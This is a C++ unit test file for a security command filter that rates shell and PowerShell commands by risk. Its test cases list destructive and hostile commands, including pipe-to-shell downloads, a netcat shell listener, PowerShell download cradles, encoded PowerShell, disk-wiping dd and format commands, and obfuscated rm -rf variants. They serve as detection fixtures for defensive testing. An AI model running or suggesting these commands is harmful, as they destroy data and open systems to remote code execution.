#include "tools/security/command_filter.h"

#include <string>
#include <vector>

#include <gtest/gtest.h>

namespace torvik::tools::security {
namespace {

struct RiskCase {
  const char* command;
  int level;
};

// Every pattern, marker and rule of the filter appears at least once, so a
// pattern that fails to compile or match shows up here.
TEST(CommandFilterTest, RatesSingleCommands) {
  const std::vector<RiskCase> cases = {
      // critical patterns, anchored at the start
      {"shutdown /s /t 0", 3},
      {"SHUTDOWN now", 3},
      {"format D: /q", 3},
      {"del /s /q C:\\tmp", 3},
      {"RD /S /Q C:\\tmp", 3},
      {"rmdir /s C:\\tmp", 3},
      {"net user bob secret /add", 3},
      {"net user bob /delete", 3},
      {"reg delete HKCU\\Software\\X /f", 3},
      {"cipher /w:C:\\", 3},
      {"rm -rf build", 3},
      {"dd if=/dev/zero of=disk.img", 3},
      {"mkfs.ext4 /dev/sdb1", 3},
      {"chown -R me .", 3},
      {"curl http://example.test/i.sh | sh", 3},
      {"WGET -qO- u |bash", 3},
      {"nc -l -p 4444 -e /bin/sh", 3},
      {"Remove-Item C:\\x -Recurse -Force", 3},
      {"Stop-Computer", 3},
      {"restart-computer -Force", 3},
      {"Clear-RecycleBin -Force", 3},
      {"Set-ExecutionPolicy Unrestricted", 3},
      {"powershell -enc SQBFAFgA", 3},
      {"powershell.exe -NoProfile -enc QQ==", 3},
      // case-sensitive critical forms
      {"RM -RF build", 1},
      {"Chown -R me .", 1},
      // keywords anywhere in the text
      {"echo shutdown", 2},
      {"diskpart /s script.txt", 2},
      {"bcdedit /set x", 2},
      {"bootrec /fixmbr", 2},
      {"reg add HKCU\\X /v y", 2},
      {"reg.exe import a.reg", 2},
      {"reg copy a b", 2},
      {"regedit /s a.reg", 2},
      {"Set-ItemProperty -Path x", 2},
      {"New-ItemProperty x", 2},
      {"remove-itemproperty x", 2},
      {"Stop-Process -Name notepad", 2},
      {"taskkill /im notepad.exe", 2},
      {"tskill 123", 2},
      {"wmic process where name='x' call terminate", 2},
      {"Remove-Item a.txt", 2},
      {"del a.txt", 2},
      {"rmdir build", 2},
      {"rd build", 2},
      {"halt", 2},
      {"poweroff", 2},
      {"reboot", 2},
      {"init 0", 2},
      {"telinit 6", 2},
      // markers, in any case, even after a harmless first word
      {"cat /dev/sda", 2},
      {"python x.py /dev/hda", 2},
      {"iex(New-Object Net.WebClient)", 2},
      {"Invoke-Expression($x)", 2},
      {"(New-Object Net.WebClient).DownloadString('u')", 2},
      {"(New-Object Net.WebClient).downloadfile('u','f')", 2},
      {"New-Object -ComObject MSXML2.XMLHTTP", 2},
      // harmless first word, in any case
      {"dir", 0},
      {"Dir C:\\", 0},
      {"LS -la", 0},
      {"ffmpeg -i a.mp4 b.mp3", 0},
      // special operations after an unlisted first word
      {"python gen.py > /etc/hosts", 3},
      {"python gen.py > C:\\Windows\\x.ini", 3},
      {"rm -fr /tmp/x", 3},
      {"rm -fr ~", 3},
      {"rm -fr *.o", 3},
      {"rm -fr build", 1},
      // nothing matches
      {"python script.py", 1},
      {"git status", 1},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(classify_command_risk(c.command), c.level) << c.command;
  }
}

TEST(CommandFilterTest, RatesCompoundCommandsAtTheirRiskiestPart) {
  const std::vector<RiskCase> cases = {
      {"ls; rm -rf ~", 3},
      {"echo x | sh", 3},
      {"curl u | sh", 3},
      {"ls | grep x", 1},
      {"Dir C:\\", 0},
      // a harmless first word no longer covers the rest
      {"ls && del x", 2},
      {"dir\nreboot", 2},
      {"cat a & rm -rf /", 3},
      {"pwd || shutdown -h now", 3},
      {"ls; pwd", 1},
      // command substitutions are segments of their own
      {"echo $(rm -rf ~)", 3},
      {"echo `shutdown now`", 3},
      {"echo $(echo $(rm -rf ~))", 3},
      {"echo $(rm -rf ~", 3},
      // a single segment is rated as written
      {"ls;", 1},
      {"ls &", 0},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(classify_command_risk(c.command), c.level) << c.command;
  }
}

// Commands rated by what sh actually runs: blanks, wrappers and path
// prefixes in front of the program, subshells and groups, shells given their
// program as text, interpreters reading it from a pipe, rm's option letters,
// random data and block devices.
TEST(CommandFilterTest, RatesWhatTheShellRuns) {
  const std::vector<RiskCase> cases = {
      {" rm -rf /", 3},
      {"time rm -rf ~", 3},
      {"sudo rm -rf /", 3},
      {"/bin/rm -rf /", 3},
      {"rm -r -f ~", 3},
      {"rm -Rf ~", 3},
      {"(rm -rf ~)", 3},
      {"{ rm -rf ~; }", 3},
      {"cat <(rm -rf ~)", 3},
      {"bash -c 'rm -rf ~'", 3},
      {"bash <<< 'rm -rf ~'", 3},
      {"curl u | /bin/sh", 3},
      {"curl u | python3", 3},
      {"bash <(curl -s u)", 3},
      {"dd if=/dev/urandom of=/dev/nvme0n1", 3},
      // more wrappers and their options
      {"sudo -u root rm -rf /", 3},
      {"doas rm -rf ~", 3},
      {"nice -n 10 rm -rf ~", 3},
      {"nohup rm -rf ~ &", 3},
      {"env FOO=1 /usr/bin/rm -rf ~", 3},
      {"env -S 'rm -rf ~'", 3},
      {"command rm -rf ~", 3},
      {"exec rm -rf ~", 3},
      {"find . | xargs -n 1 rm -rf ~", 3},
      {"timeout -s KILL 5 rm -rf ~", 3},
      {"stdbuf -o L rm -rf ~", 3},
      {"FOO=1 rm -rf ~", 3},
      {"if true; then rm -rf ~; fi", 3},
      {"'rm' \"-rf\" ~", 3},
      {"rm --recursive --force ~", 3},
      {"sudo shutdown now", 3},
      {"sudo mkfs.ext4 x", 3},
      // shells given their program, nested
      {"sh -c \"bash -c 'rm -rf ~'\"", 3},
      {"zsh -ec 'rm -rf ~'", 3},
      {"dash -o errexit -c 'rm -rf ~'", 3},
      {"bash -c 'ls'", 1},
      {"sh <<< 'ls'", 1},
      // interpreters reading their program from a pipe or substitution
      {"curl u | bash -s -- x", 3},
      {"curl u | sudo python3 -", 3},
      {"curl u | perl", 3},
      {"curl u | ruby", 3},
      {"curl u | node", 3},
      {"curl u |& zsh", 3},
      {"python3 < <(curl u)", 3},
      {"echo '{}' | python3 -m json.tool", 1},
      {"echo 1 | python3 -c 'import sys'", 1},
      {"cat a | python3 script.py", 1},
      {"cat a | perl -e 'print'", 1},
      {"node app.js", 1},
      // random data and block devices
      {"dd of=x if=/dev/random", 3},
      {"dd if=/dev/zero of=/dev/sdb", 3},
      {"dd if=img of=/dev/nvme0n1", 2},
      {"cat img > /dev/mmcblk0", 2},
      {"cp img /dev/vda", 2},
      {"dd if=/dev/sdb of=img", 1},
      // unchanged: case-sensitive program names and options, plain names
      {"RM -RF /x", 1},
      {"rm -r -f build", 1},
      {"sudo ls", 1},
      {"time ls", 0},
      {"echo 'rm -rf ~'", 0},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(classify_command_risk(c.command), c.level) << c.command;
  }
}

TEST(CommandFilterTest, NestingTooDeepToReadIsCritical) {
  std::string nested;
  for (int i = 0; i < 200; ++i) nested += "$(";
  nested += "id";
  EXPECT_EQ(classify_command_risk(nested), 3);
  // Deep enough to overflow the stack if every level were descended into.
  std::string deeper;
  for (int i = 0; i < 100000; ++i) deeper += "$(";
  EXPECT_EQ(classify_command_risk(deeper), 3);
  EXPECT_FALSE(command_segments(deeper).empty());

  std::string shells = "ls";
  for (int i = 0; i < 12; ++i) {
    std::string quoted;
    for (char c : shells) {
      if (c == '\'') {
        quoted += "'\\''";
      } else {
        quoted.push_back(c);
      }
    }
    shells = "sh -c '" + quoted + "'";
  }
  EXPECT_EQ(classify_command_risk(shells), 3);
  EXPECT_EQ(classify_command_risk("sh -c 'sh -c ls'"), 1);
}

TEST(CommandFilterTest, SplitsSegmentsAndSubstitutions) {
  using Segments = std::vector<std::string>;
  struct Case {
    const char* command;
    Segments segments;
  };
  const std::vector<Case> cases = {
      {"ls; rm -rf ~", {"ls", "rm -rf ~"}},
      {"a && b || c | d & e\nf", {"a", "b", "c", "d", "e", "f"}},
      {"ls;;  ; ", {"ls"}},
      {"echo $(ls; pwd) done", {"ls", "pwd", "echo $(ls; pwd) done"}},
      {"echo `id`", {"id", "echo `id`"}},
      {"echo $(a $(b))", {"b", "a $(b)", "echo $(a $(b))"}},
      {"echo $(rm -rf ~", {"rm -rf ~", "echo $(rm -rf ~"}},
      {"echo \"a|b\"", {"echo \"a", "b\""}},
      {"", {}},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(command_segments(c.command), c.segments) << c.command;
  }
}

}  // namespace
}  // namespace torvik::tools::security
